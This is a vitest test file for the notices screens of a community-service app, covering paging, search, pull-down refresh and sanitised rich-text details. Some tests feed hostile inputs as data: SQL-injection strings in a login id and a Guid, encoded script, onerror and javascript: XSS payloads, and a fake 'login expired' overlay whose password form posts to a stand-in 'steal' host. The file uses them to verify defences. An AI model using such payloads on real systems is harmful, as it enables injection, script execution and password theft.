// The notices screens on the page stack: what each list sends and shows, search at every
// keystroke with only the newest reply applied, growth and its end, the tab copy, the caregiver's
// action with its pull-down, and the detail screens with their rich text.
import { beforeEach, describe, expect, it, vi } from 'vitest'
import { any, failOnce, failures, onTable } from '@/testing/readFailures'
import { openScreen, type Opened, type OpenOptions } from '@/testing/harness'
import { drive, fakeClockPerTest, flush, until, wait } from '@/testing/clock'
import { navigateBack } from '@/platform/navigation'
import { Sys } from '@/core/config/softData'
import { joinAddress } from '@/core/data/address'
import { demo } from '@standin/demo'
import { action, ok, refuse } from '@standin/kit'
import type { Handler, Scenario } from '@standin/core'
import { enterText } from '@/testing/typing'
import { demoWith } from '@/testing/demoWith'

/**
 * The screen of the running test, replaced by each `open`. The helpers below read it when they are
 * called, so they work only after `open` has finished.
 */
let t: Opened
/**
 * The options are spread over the default, not merged into it: a `login` given by a test replaces
 * the empty one as a whole.
 */
async function open(route: string, opts: OpenOptions = {}) {
  t = await drive(openScreen(route, { login: {}, ...opts }))
}
/**
 * The test's own handlers stand before the demo's. The tests count on that order, for example when
 * `manyNotices` answers an endpoint the demo data would otherwise serve.
 */
const scenario = (...handlers: Handler[]): Scenario => ({ name: 'notices', handlers: [...handlers, ...demo.handlers] })
/**
 * Titles in the order of the page. With no rows it gives an empty list, but a row without a title
 * element would throw.
 */
const rowsShown = () => [...t.screen().querySelectorAll('.notice-row')].map((e) => e.querySelector('.notice-row-title')!.textContent!.trim())
const pagesSent = () => t.standin.sent('DevApi/getCommonPages').map((r) => r.body)
/**
 * One call is one input event and so one search, however long the text: `type('春节')` sends a
 * single request for both characters.
 */
const type = (text: string) => enterText(t.screen().querySelector<HTMLInputElement>('.notice-search input')!, text, flush)

/** The search text of a `Title like '%...%'` condition, with quotes and wildcard brackets undone. */
function searchOf(query: string): string {
  // The group takes a doubled quote as part of the text, so the match runs on to the first single
  // quote that stands alone.
  const m = /Title like '((?:[^']|'')*)'/.exec(query)
  // Without a title condition the search is empty, and every title contains the empty text, so
  // `manyNotices` then filters nothing out.
  if (!m) return ''
  // For example `%O''N[%][_][[]%` becomes `%O'N[%][_][[]%`, then loses its outer percent signs,
  // and ends as `O'N%_[`, the text that was typed.
  return m[1]
    .replace(/''/g, "'")
    .replace(/^%|%$/g, '')
    .replace(/\[([[%_])\]/g, '$1')
}

/** `count` notices of the steward, titled "通知 n", answered page 1 of the asked size. */
function manyNotices(count: number): Handler {
  // The reply always starts at the newest notice and ignores `pageNumber`. That is enough because
  // these lists grow by asking for a longer page 1.
  return {
    endpoint: 'DevApi/getCommonPages',
    reply: (req) => {
      // Both fields are searched because the merchant's condition sits inside the SELECT in
      // `TableName`, while the other paged roles send theirs in `WhereStr`.
      const search = searchOf(`${req.body.TableName} ${req.body.WhereStr}`)
      // Numbers count down from `count`, so the rows already have the `id desc` order that the
      // query asks for. The padding gives each Guid its full last group of 12 digits.
      const all = Array.from({ length: count }, (_, i) => ({
        id: count - i,
        Guid: `00000000-0000-4000-8000-${String(count - i).padStart(12, '0')}`,
        Title: `通知 ${count - i}`,
        AddTime: '2024-03-01T09:30:00',
      })).filter((r) => r.Title.includes(search))
      // `recordCount` counts all matches, not the rows sent: 40 notices at size 15 give 15 rows
      // and the count 40. The list needs that difference to know whether it can grow.
      return { dataReader: all.slice(0, Number(req.body.PageSize)), recordCount: all.length }
    },
  }
}

// Passed as a function because `t` has no value yet when this line runs.
fakeClockPerTest(() => t)
beforeEach(() => {
  vi.spyOn(console, 'warn').mockImplementation(() => {})
})

describe('paged notices lists', () => {
  it('the steward: page 1 of 15 under the overlay, rows after 700 ms with their dates', async () => {
    await open('pages/SQGJ/information/index')
    // The request is out before any time is waited, so the overlay delays only what is shown and
    // not the load.
    expect(pagesSent()).toHaveLength(1)
    expect(pagesSent()[0]).toMatchObject({ FieldList: '*', PreKey: 'id', WhereStr: '', OrderStr: 'id desc', pageNumber: 1, PageSize: 15 })
    expect(pagesSent()[0].TableName).toContain("PersonGuid='d0e0a000000000000000000000001001'")
    expect(t.screen().querySelector('.notice-overlay')).not.toBeNull()
    expect(rowsShown()).toEqual([])
    await wait(700)
    expect(t.screen().querySelector('.notice-overlay')).toBeNull()
    expect(rowsShown()[0]).toBe('社区花园开放日活动安排')
    expect(t.text()).toContain('2024-03-01')
    // The list's rows pass through `listDate`, which leaves the day. The time of day must not
    // reach the screen.
    expect(t.text()).not.toContain('09:30')
    expect(t.text()).toContain('消息')
  })

  // Each row gives the role, its route, the overlay time, the code pattern in its filter and the
  // first title expected from the demo data.
  it.each([
    ['service staff', 'pages/FWRY/Information/index', 1000, "'%10%'", '上门服务着装规范'],
    ['merchant', 'pages/SJB/information/index', 1000, "'%,2%'", '三月份服务项目价格调整说明'],
    ['volunteer', 'pages/ZYZ/index/Information/index', 1000, "'%4%'", '志愿者时间币兑换规则'],
  ])('the %s list: its own filter, the overlay for $2 ms', async (_n, route, overlay, code, first) => {
    await open(route)
    expect(pagesSent()[0].TableName).toContain(`NoticeType like ${code}`)
    // Checked on both sides of the limit: with 1000 ms nothing may show at 999, and the rows must
    // be there one millisecond later.
    await wait(overlay - 1)
    expect(rowsShown()).toEqual([])
    await wait(1)
    expect(rowsShown()[0]).toBe(first)
  })

  it('searches at every keystroke and shows only the reply to the newest search', async () => {
    await open('pages/SQGJ/information/index')
    await wait(700)
    // From here requests stay unanswered until `release`, so several searches can be under way at
    // once and their replies can be given in a chosen order.
    t.platform.http.hold = true
    await type('春')
    await type('春节')
    await type('例会')
    // Three inputs give three open requests: no input is delayed, merged with the next or dropped.
    expect(t.platform.http.heldCount).toBe(3)
    // the newest reply arrives first, the earlier ones late
    t.platform.http.release([2, 1, 0])
    await flush()
    // The first load is cut off. The rest stand in the order of their release, not of typing,
    // which is why the last search comes first here.
    expect(
      pagesSent()
        .slice(1)
        .map((b) => b.WhereStr),
    ).toEqual(["Title like '%例会%'", "Title like '%春节%'", "Title like '%春%'"])
    // The replies for "春节" and "春" came after this one and were applied nowhere, otherwise their
    // rows would stand here.
    expect(rowsShown()).toEqual(['本周服务中心例会'])
  })

  it('a text with a quote and wildcards is sent as a literal; clearing it lists all again', async () => {
    await open('pages/SJB/information/index')
    await wait(1000)
    await type("O'N%_[")
    // The quote is doubled and each wildcard put in brackets. The open parenthesis after it shows
    // that the search stands before the role's own conditions.
    expect(pagesSent()[1].TableName).toContain("and Title like '%O''N[%][_][[]%' and (")
    expect(pagesSent()[1].WhereStr).toBe('')
    expect(t.text()).toContain('抱歉，暂无任何数据')
    await type('')
    expect(pagesSent()[2].TableName).not.toContain('Title like')
    // The rows are back without a wait: the overlay belongs to the first load and not to a search.
    expect(rowsShown().length).toBeGreaterThan(1)
  })

  it('40 notices grow 15, 25, 35, 45 and are then all loaded; a later search does not grow', async () => {
    await open('pages/SQGJ/information/index', { scenario: scenario(manyNotices(40)) })
    await wait(700)
    // Five rounds although three are enough: at size 45 all 40 notices are loaded, so the last two
    // must send nothing.
    for (let i = 0; i < 5; i++) {
      await drive(t.reachBottom())
      await wait(1000)
    }
    // Growing asks again for everything from the first row with a size larger by 10. A reply
    // therefore replaces the rows and does not add to them.
    expect(pagesSent().map((b) => b.PageSize)).toEqual([15, 25, 35, 45])
    expect(rowsShown()).toHaveLength(40)
    expect(t.text()).toContain('没有更多数据了')
    // Matches "通知 1" and 10 to 19, 11 rows in all. The search keeps the size of 45 that the list
    // had reached, and reaching the end again adds no sixth request.
    await type('通知 1')
    await drive(t.reachBottom())
    await wait(1000)
    expect(pagesSent().map((b) => b.PageSize)).toEqual([15, 25, 35, 45, 45])
  })

  it('15 notices or fewer are marked all loaded at once, without a wait or a request', async () => {
    await open('pages/ZYZ/index/Information/index', { scenario: scenario(manyNotices(15)) })
    await wait(1000)
    await drive(t.reachBottom())
    // Read straight after the end is reached, with no time passed: a count of 15 does not exceed
    // the page size, so there is nothing to ask for.
    expect(t.text()).toContain('没有更多数据了')
    expect(pagesSent()).toHaveLength(1)
  })

  it('as the tab of the steward shell it keeps its first 15 rows', async () => {
    await open('pages/HomePage/SQGJHomePage', { edition: 'SQGJ', scenario: scenario(manyNotices(40)) })
    t.screen().querySelector<HTMLElement>('.q-tabbar-item[data-tab="information"]')!.click()
    // The list exists only once the tab has been opened, so its overlay time can be counted only
    // from here.
    await until(() => t.screen().querySelector('.notice-list') !== null)
    await wait(700)
    expect(rowsShown()).toHaveLength(15)
    await drive(t.reachBottom())
    // Twice the time the growth test gives a step, so a late request would still be seen.
    await wait(2000)
    expect(pagesSent().map((b) => b.PageSize)).toEqual([15])
    // The end mark stays away too: as a tab copy the list ignores the end altogether, and does not
    // take its 15 rows for the whole.
    expect(t.text()).not.toContain('没有更多数据了')
  })

  it('a login id that is no whole number sends no query and leaves the list empty', async () => {
    // The id begins with a valid number, so reading only its leading digits would not be enough.
    // The query builder refuses the whole value before anything is sent.
    await open('pages/SQGJ/information/index', { login: { userid: '1001 or 1=1' } })
    await wait(700)
    expect(pagesSent()).toEqual([])
    // A search builds the query anew from the same login, so it has to fail in the same way.
    await type('春')
    expect(pagesSent()).toEqual([])
    expect(t.text()).toContain('抱歉，暂无任何数据')
  })

  it('a row opens its detail with the Guid; coming back leaves the list as it was', async () => {
    await open('pages/SQGJ/information/index')
    await wait(700)
    await type('花园')
    const before = rowsShown()
    t.screen().querySelector<HTMLElement>('.notice-row')!.click()
    await until(() => t.top()?.url === 'pages/SQGJ/information/infomationC?guid=6e07a1c2-0000-4000-8000-000000000101')
    navigateBack(1)
    await flush()
    expect(rowsShown()).toEqual(before)
    // One request for the first load and one for the search. Coming back adds none, and the search
    // is still in force.
    expect(pagesSent()).toHaveLength(2)
  })

  it("the service staff's back arrow leads to the service staff's home", async () => {
    await open('pages/FWRY/Information/index', { edition: 'FWRY' })
    t.screen().querySelector<HTMLElement>('.q-titlenview-back')!.click()
    await until(() => t.top()?.route.path === 'pages/HomePage/FWRYHomePage')
  })
})

describe("the caregiver's list", () => {
  const list = () => t.standin.sent('BAction/HGZS_App_GETgeneral').map((r) => r.body)

  it('asks the action with PageKey 100 and the user fields; the search asks for 10 rows', async () => {
    await open('pages/HGZS/information/index')
    expect(list()[0]).toMatchObject({
      PageKey: 100,
      UserGuid: 'd0e0a000000000000000000000001001',
      UserID: '1001',
      DeptID: '11',
      CorpID: '7',
      Antistop: '',
      pageNumber: 1,
      pageSize: 15,
    })
    await wait(1000)
    expect(rowsShown()).toEqual(['护理区夜班交接要求', '本周膳食调整通知', '防跌倒培训'])
    // `input` sets the page size to 10 before it starts the search, so the request already carries
    // the smaller size.
    await type('膳食')
    expect(list()[1]).toMatchObject({ Antistop: '膳食', pageSize: 10 })
    expect(rowsShown()).toEqual(['本周膳食调整通知'])
  })

  it('pull-down waits 1 s, asks for 15 rows and shows "下拉刷新成功" before the reply', async () => {
    await open('pages/HGZS/information/index')
    // The search leaves the page size at 10. Without it the 15 expected at the end would not show
    // that the refresh sets the size back.
    await type('护理')
    t.platform.http.hold = true
    await drive(t.pullDown())
    await wait(999)
    // The first load and the search, but no refresh yet.
    expect(list()).toHaveLength(2)
    await wait(1)
    // The reply is still held at this point, so the message and the end of the pull-down depend on
    // the time alone.
    expect(t.platform.ui.toastTexts).toEqual(['下拉刷新成功'])
    expect(t.top()?.refreshing).toBe(false)
    t.platform.http.release()
    await flush()
    expect(list()[2]).toMatchObject({ Antistop: '护理', pageSize: 15 })
  })

  it('a reply whose Type is not "ok" shows "数据出错" and keeps the list', async () => {
    // `match` reads this at every request. The first load falls through to the demo handler and
    // fills the list; only the search after the switch is refused.
    let refusing = false
    await open('pages/HGZS/information/index', {
      scenario: scenario(action('BAction/HGZS_App_GETgeneral', () => refuse('x'), { match: () => refusing })),
    })
    await wait(1000)
    const before = rowsShown()
    refusing = true
    await type('夜班')
    expect(t.platform.ui.toastTexts).toEqual(['数据出错'])
    expect(rowsShown()).toEqual(before)
  })
})

describe("the family doctor's list", () => {
  it('one list query with the whole filter; the search and a title test at its end', async () => {
    // signed in as the family doctor: the notices addressed to the steward are not its own
    await open('pages/YSB/information/index', {
      login: { userid: '1005', guid: 'd0e0a000000000000000000000001005', username: '钱医生', loginname: '13800000005' },
    })
    // Filtered by table because other reads of the app may use the same endpoint.
    const sent = () =>
      t.standin
        .sent('DevApi/getCommonList')
        .filter((r) => r.body.TableName === 'qt_Notice')
        .map((r) => r.body)
    expect(sent()[0]).toMatchObject({ TableName: 'qt_Notice', FieldList: '*', PreKey: 'ID', OrderStr: 'ID DESC' })
    // No wait is needed: this list has no overlay and shows its rows as soon as the reply is in.
    expect(rowsShown()).toEqual(['家庭医生签约服务考核细则', '慢病随访表填写说明', '平台系统升级公告'])
    // The time of day stays here, since these rows do not pass through `listDate` as those of the
    // paged lists do.
    expect(t.text()).toContain('2024-02-29 10:10:00')
    await type('随访')
    expect(sent()[1].WhereStr).toMatch(/ and Title like '%随访%' and Title is not null$/)
    expect(rowsShown()).toEqual(['慢病随访表填写说明'])
    t.screen().querySelector<HTMLElement>('.notice-row')!.click()
    await until(() => t.top()?.url === 'pages/YSB/information/more?Guid=6e07a1c2-0000-4000-8000-000000000402')
  })
})

describe('notice details', () => {
  // Valid in form but held by no demo notice, so it finds a row only where a test brings its own
  // handler.
  const G = '6e07a1c2-0000-4000-8000-00000000abcd'
  const row = (Content: string) => ({
    id: 1,
    Guid: G,
    Title: '标题',
    AddTime: '2024-03-01 09:30:00',
    Department: '幸福社区服务中心',
    Author: '运营管理员',
    Content,
  })
  // Answers only reads of the notice table and leaves other reads of this endpoint to the demo
  // handlers.
  const answering = (Content: string): Handler => ({
    endpoint: 'DevApi/getCommonList',
    match: (r) => r.body?.TableName === 'qt_Notice',
    reply: () => [row(Content)],
  })
  const content = () => t.screen().querySelector('.notice-detail-content')!

  // The parameter name is spelled as each route expects it; the family doctor's has a capital G.
  it.each([
    ['pages/SQGJ/information/infomationC', 'guid', '发布时间：2024-03-01 09:30:00'],
    ['pages/FWRY/Information/infomationC', 'guid', '发布部门：幸福社区服务中心'],
    ['pages/SJB/information/infomationC', 'guid', '发布人：运营管理员'],
    ['pages/ZYZ/index/Information/more', 'guid', '发布时间：'],
    ['pages/YSB/information/more', 'Guid', '发布时间 :2024-03-01 09:30:00'],
  ])('%s asks for its Guid and shows the decoded content', async (route, param, line) => {
    // The two references give "中文". The second semicolon is plain text and must stay, and so must
    // `%41`, which URL decoding would turn into "A".
    await open(`${route}?${param}=${G}`, { scenario: scenario(answering('<p>&#x4E2D;&#x6587;; 50%41</p>')) })
    const sent = t.standin.sent('DevApi/getCommonList').filter((r) => r.body.TableName === 'qt_Notice')
    // Compares the whole list of bodies, so a second request or an extra field would fail as well.
    expect(sent.map((r) => r.body)).toEqual([{ TableName: 'qt_Notice', FieldList: '*', PreKey: 'id', WhereStr: `Guid='${G}'`, OrderStr: 'id desc' }])
    expect(t.text()).toContain(line)
    expect(content().textContent).toBe('中文; 50%41')
  })

  it.each([
    ['pages/SQGJ/information/infomationC?guid=', joinAddress(Sys.ApplicationURL, '/UEdit/net/upload/a.png')],
    ['pages/YSB/information/more?Guid=', joinAddress(Sys.ApplicationURL, '/UEdit/net/upload/a.png')],
  ])('%s makes double-quoted editor paths absolute with one slash, leaves single-quoted ones', async (route, src) => {
    // The same kind of path in both quote styles: only the `src="` form is rewritten, and the
    // other image keeps its path as it came.
    await open(route + G, { scenario: scenario(answering(`<img src="/UEdit/net/upload/a.png"><img src='/UEdit/net/upload/b.png'>`)) })
    const imgs = [...content().querySelectorAll('img')].map((i) => i.getAttribute('src'))
    expect(imgs).toEqual([src, '/UEdit/net/upload/b.png'])
    // A double slash is allowed only after a colon, as in the scheme. One where base address and
    // path meet would be a joining error.
    expect(src).not.toMatch(/[^:]\/\//)
  })

  it('a hostile content keeps nothing that could run', async () => {
    // The script tag is written as character references and turns into markup only by decoding, so
    // a filter that ran before the decoding would not see it.
    const hostile = '&#x3C;script&#x3E;window.__ran=1&#x3C;/script&#x3E;<img src="x" onerror="window.__ran=1"><a href="javascript:window.__ran=1">链接</a>'
    await open(`pages/SQGJ/information/infomationC?guid=${G}`, { scenario: scenario(answering(hostile)) })
    expect(content().innerHTML).not.toMatch(/script|onerror|javascript:/i)
    // The script's own text is gone along with its tags; only the words of the link remain.
    expect(content().textContent).toBe('链接')
  })

  it('a hostile notice stays inside its box: no cover over the screen, no password field', async () => {
    // Mixes what must go (the fixed box, the form, the style sheet) with what must stay (the red
    // paragraph and the image), so that removing everything would fail too.
    const cover =
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff;color:#333">' +
      '<form action="https://elsewhere.example/steal" method="post"><p>登录已过期</p><input type="password" name="pwd" placeholder="请重新输入密码"><button type="submit">确定</button></form></div>' +
      '<style>.q-titlebar,.q-titlenview{display:none}</style><p style="color:red">正文</p><img src="/UEdit/net/upload/a.png">'
    await open(`pages/SQGJ/information/infomationC?guid=${G}`, { scenario: scenario(answering(cover)) })
    const box = content()
    expect(box.querySelectorAll('form, input, button, textarea, style')).toHaveLength(0)
    expect(t.screen().querySelector('[placeholder="请重新输入密码"]')).toBeNull()
    // Uses the computed position, so a value that came from a style sheet would be found as well
    // as an inline one.
    for (const el of box.querySelectorAll<HTMLElement>('*')) {
      expect(['', 'static', 'relative']).toContain(getComputedStyle(el).position)
      expect(el.style.zIndex).toBe('')
    }
    expect(box.querySelector<HTMLElement>('p[style]')!.style.color).toBe('red')
    expect(box.querySelector('img')!.getAttribute('src')).toBe(joinAddress(Sys.ApplicationURL, '/UEdit/net/upload/a.png'))
    // Dropping the form and the button keeps their words, while the text of the style sheet goes
    // with its element.
    expect(box.textContent).toBe('登录已过期确定正文')
  })

  it('a Guid that matches nothing shows no notice and no message; a malformed one sends nothing', async () => {
    await open(`pages/SQGJ/information/infomationC?guid=${G}`)
    expect(t.screen().querySelector('.notice-detail-title')).toBeNull()
    expect(t.platform.ui.toastTexts).toEqual([])
    await drive(t.open("/pages/SJB/information/infomationC?guid=x' or '1'='1"))
    // The one request is that of the first screen. The second screen's Guid fails the form check,
    // so no query is built for it.
    expect(t.standin.sent('DevApi/getCommonList').filter((r) => r.body.TableName === 'qt_Notice')).toHaveLength(1)
  })

  it("the caregiver's detail: the action by Guid, the overlay for 1 s, then author and time", async () => {
    await open('pages/HGZS/information/index_details?guid=6e07a1c2-0000-4000-8000-000000000603')
    expect(t.standin.sent('BAction/HGZS_App_GETgeneral')[0].body).toMatchObject({
      PageKey: 100,
      Guid: '6e07a1c2-0000-4000-8000-000000000603',
      pageNumber: 1,
      pageSize: 10,
    })
    expect(t.standin.sent('BAction/HGZS_App_GETgeneral')[0].body).not.toHaveProperty('Antistop')
    // The reply alone does not show the notice; the title appears only when the overlay time is
    // over.
    expect(t.screen().querySelector('.notice-detail-title')).toBeNull()
    await wait(1000)
    expect(t.screen().querySelector('.notice-detail-title')!.textContent).toBe('防跌倒培训')
    expect(t.text()).toContain('发布人：护理部')
    expect(t.text()).toContain('2024-02-12 14:20:00')
    expect(content().textContent).toContain('防跌倒培训安排在周三下午')
  })

  it('the caregiver\'s detail shows "数据出错" when the action refuses', async () => {
    await open(`pages/HGZS/information/index_details?guid=${G}`, { scenario: scenario(action('BAction/HGZS_App_GETgeneral', () => refuse('no'))) })
    // The message does not wait for the overlay, and the notice stays away after it has ended.
    expect(t.platform.ui.toastTexts).toEqual(['数据出错'])
    await wait(1000)
    expect(t.screen().querySelector('.notice-detail-title')).toBeNull()
  })

  it("the caregiver's detail with no row shows nothing", async () => {
    await open(`pages/HGZS/information/index_details?guid=${G}`, {
      scenario: scenario(action('BAction/HGZS_App_GETgeneral', () => ok({ dataReader: [], recordCount: 0 }))),
    })
    await wait(1000)
    expect(t.screen().querySelector('.notice-detail-title')).toBeNull()
    // An accepted reply without rows is no error, so it must stay silent, unlike the refusal
    // above.
    expect(t.platform.ui.toastTexts).toEqual([])
  })
})

describe('a notices read that failed', () => {
  const FAILURES = failures('an HTTP 500 with a text body', 'an HTML page')
  // The second is long enough for the longest overlay of these screens, so the rows are visible
  // when it returns.
  const retry = async () => {
    t.screen().querySelector<HTMLElement>('.q-read-failed-retry')!.click()
    await wait(1000)
  }
  const notice = onTable('qt_Notice')

  describe.each(FAILURES)('after %s', (_name, failure) => {
    it.each([
      ['the steward', 'pages/SQGJ/information/index', 'DevApi/getCommonPages', '社区花园开放日活动安排'],
      ['the caregiver', 'pages/HGZS/information/index', 'BAction/HGZS_App_GETgeneral', '护理区夜班交接要求'],
      ['the family doctor', 'pages/YSB/information/index', 'DevApi/getCommonList', '家庭医生签约服务考核细则'],
    ])('%s\'s list says so instead of no data, and "重新加载" brings the rows', async (_who, route, endpoint, first) => {
      // The family doctor signs in as a user of their own, whose notices differ from those of the
      // default login.
      const login = route.includes('YSB') ? { userid: '1005', guid: 'd0e0a000000000000000000000001005', username: '钱医生', loginname: '13800000005' } : {}
      // `DevApi` endpoints serve several tables, so only the read of the notices may fail. The
      // caregiver's action names no table, so any request to it will do. The failure happens once,
      // which lets the retry succeed.
      await open(route, { login, scenario: demoWith(failOnce(endpoint, endpoint.startsWith('DevApi') ? notice : any, failure)) })
      await wait(1000)
      expect(t.text()).toContain('数据加载失败')
      // A failed read must not look like an empty result: neither empty text may appear.
      expect(t.text()).not.toMatch(/暂无任何数据|没有搜索到/)
      expect(rowsShown()).toEqual([])
      await retry()
      expect(rowsShown()[0]).toBe(first)
      expect(t.screen().querySelector('.q-read-failed')).toBeNull()
    })

    it.each([
      ['pages/SQGJ/information/infomationC?guid=6e07a1c2-0000-4000-8000-000000000101', 'DevApi/getCommonList'],
      ['pages/HGZS/information/index_details?guid=6e07a1c2-0000-4000-8000-000000000603', 'BAction/HGZS_App_GETgeneral'],
    ])('the detail %s says so and "重新加载" shows the notice', async (route, endpoint) => {
      await open(route, { scenario: demoWith(failOnce(endpoint, endpoint.startsWith('DevApi') ? notice : any, failure)) })
      await wait(1000)
      expect(t.text()).toContain('数据加载失败')
      expect(t.screen().querySelector('.notice-detail-title')).toBeNull()
      await retry()
      expect(t.screen().querySelector('.notice-detail-title')).not.toBeNull()
      expect(t.screen().querySelector('.q-read-failed')).toBeNull()
    })
  })

  it("the family doctor's late answer to an earlier search does not replace the newest", async () => {
    await open('pages/YSB/information/index', {
      login: { userid: '1005', guid: 'd0e0a000000000000000000000001005', username: '钱医生', loginname: '13800000005' },
    })
    // Set after the first load has been answered, so the two searches are numbers 0 and 1 among
    // the held requests.
    t.platform.http.hold = true
    await type('平台')
    await type('随访')
    // The newest search is answered first. The late reply to "平台" must then change nothing.
    t.platform.http.release([1, 0])
    await flush()
    expect(rowsShown()).toEqual(['慢病随访表填写说明'])
  })
})
